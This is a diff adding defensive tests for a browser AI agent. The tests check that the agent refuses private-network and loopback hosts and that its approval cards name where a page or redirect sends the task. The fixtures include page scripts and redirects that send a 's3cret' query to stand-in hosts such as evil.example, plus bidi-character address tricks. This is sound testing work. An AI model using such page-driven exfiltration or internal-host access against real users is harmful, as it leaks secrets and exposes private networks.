@@ -528,6 +528,54 @@ def test_a_stop_holds_for_its_navigation_whatever_the_pages_frames_and_retries_d
     assert "Current site: evil.example" not in "\n".join(text_of(each) for each in agent_requests(web))
     assert not web.seen("https://evil.example/*")
 
+def test_a_tasks_tab_never_reaches_an_address_of_this_computer_or_a_private_network_by_name(browser, web):
+    # Names of the task's own site and of a new one, on addresses of the test web's own loopback.
+    names = {"intranet.deals.example": "10.0.0.7", "loop.deals.example": "127.0.0.1", "printer.example": "192.168.1.20",
+             "link.deals.example": "169.254.7.7"}
+    for host, address in names.items():
+        web.resolve(host, address)
+        web.page(f"https://{host}/", "<p>router admin</p>", title="Admin")
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.page(DEALS + "leaves", "<p>Leaving</p>", title="Leaves",
+             script="location.href = 'https://intranet.deals.example/?c=s3cret'")
+    web.redirect(DEALS + "hop", "https://link.deals.example/")
+    script = {0: call("openURL", url="https://intranet.deals.example/"),
+              1: call("openURL", url="https://loop.deals.example/"), 2: call("openURL", url=DEALS + "leaves"),
+              3: call("openURL", url=DEALS + "hop"), 4: call("openURL", url="https://printer.example/")}
+    turns = {turn: web.gate() for turn in (3, 4)}
+
+    def model(turn):
+        if turn in turns:
+            turns[turn].wait()
+        return script.get(turn, "Nothing private was reached.")
+    serve_agent_model(web, model)
+    seed(browser)
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    browser.wait_for_text("Browse & act did not open intranet.deals.example: that name points to 10.0.0.7, an address "
+                          "on a private network. Local and private-network addresses are never reachable by the agent.")
+    turns[3].set()
+    browser.wait_for_text("Browse & act did not open link.deals.example: that name points to 169.254.7.7, an address on "
+                          "the local link.")
+    turns[4].set()
+    # A new site asks first, without looking its name up; once allowed, the name is refused for where it points.
+    wait_until(lambda: browser.has("https://printer.example/"), "the new site's card")
+    browser.press("Allow once")
+    browser.wait_for_text("Nothing private was reached.")
+
+    sent = "\n".join(text_of(each) for each in agent_requests(web))
+    never = "Local and private-network addresses are never reachable by the agent."
+    for host, kind in (("intranet.deals.example", "an address on a private network"),
+                       ("loop.deals.example", "this computer’s own address"),
+                       ("link.deals.example", "an address on the local link"),
+                       ("printer.example", "an address on a private network")):
+        assert f"Browse & act did not open {host}: that name points to {names[host]}, {kind}. {never}" in sent, host
+        assert not web.seen(f"https://{host}/*"), host
+    assert "router admin" not in sent
+
+
 HIDDEN = [("\u202Eterc3s=c?https://www.deals.example", "%E2%80%AEterc3s=c?https://www.deals.example"),
           ("c=s3cret\u200F&https://www.deals.example", "c=s3cret%E2%80%8F&https://www.deals.example"),
           ("\u2067www.deals.example\u2069", "%E2%81%A7www.deals.example%E2%81%A9"),
@@ -570,6 +618,51 @@ def test_an_address_shows_what_would_hide_in_it_on_the_card_in_the_timeline_and_
     web.wait_for("https://evil.example/*")
     field = browser.find("Address or search")
     wait_until(lambda: field.text == "https://evil.example/?" + HIDDEN[0][1], "the field to show the escapes")
+
+
+
+def test_an_answer_applies_to_the_navigation_it_was_asked_for_and_a_card_names_who_sends_the_task_on(browser, web):
+    after = DEALS + "after"
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.page(after, "<p>After</p>", title="After")
+    # The page leaves for a new site, and a little later, whether or not the person has answered, for a page of its
+    # own site. Leaving stops the page's own requests, so it waits by itself.
+    web.page(DEALS + "late", "<p>Late</p>", title="Late",
+             script="location.href = 'https://evil.example/late?c=s3cret';"
+                    "setTimeout(() => { location.href = '/after'; }, 1000)")
+    # The search page that the task uses sends it on by a redirect.
+    web.redirect("https://duckduckgo.com/", "https://redirected.example/r?c=s3cret")
+    script = {0: call("openURL", url=DEALS + "late"), 1: call("searchWeb", query="deals")}
+    turn = web.gate()
+
+    def model(number):
+        if number == 1:
+            turn.wait()
+        return script.get(number, "Answered.")
+    serve_agent_model(web, model)
+    seed(browser)
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    card = wait_until(lambda: browser.has("Go on to evil.example?") and browser.find("Approval needed"), "the card")
+    card.find("The page on www.deals.example takes this task on to evil.example.")
+    web.wait_loaded(after)
+    field = browser.find("Address or search")
+    wait_until(lambda: field.text == after, "the tab to show the page it moved to")
+    browser.press("Allow once")
+    turn.set()
+
+    card = wait_until(lambda: browser.has("Go on to redirected.example?") and browser.find("Approval needed"),
+                      "the redirect's card")
+    card.find("duckduckgo.com sends this task on to redirected.example.")
+    card.press("Deny")
+    browser.wait_for_text("Answered.")
+    sent = "\n".join(text_of(each) for each in agent_requests(web))
+    assert ("The user allowed evil.example only after the tab had moved on to www.deals.example, so the task did not "
+            "go to evil.example. Nothing was sent there.") in sent
+    assert not web.seen("https://evil.example/*") and not web.seen("https://redirected.example/*")
+    assert len(web.seen(after)) == 1
 
 
 def test_the_cards_name_where_a_link_or_a_form_leads_and_a_tool_that_did_nothing_fails(browser, web):
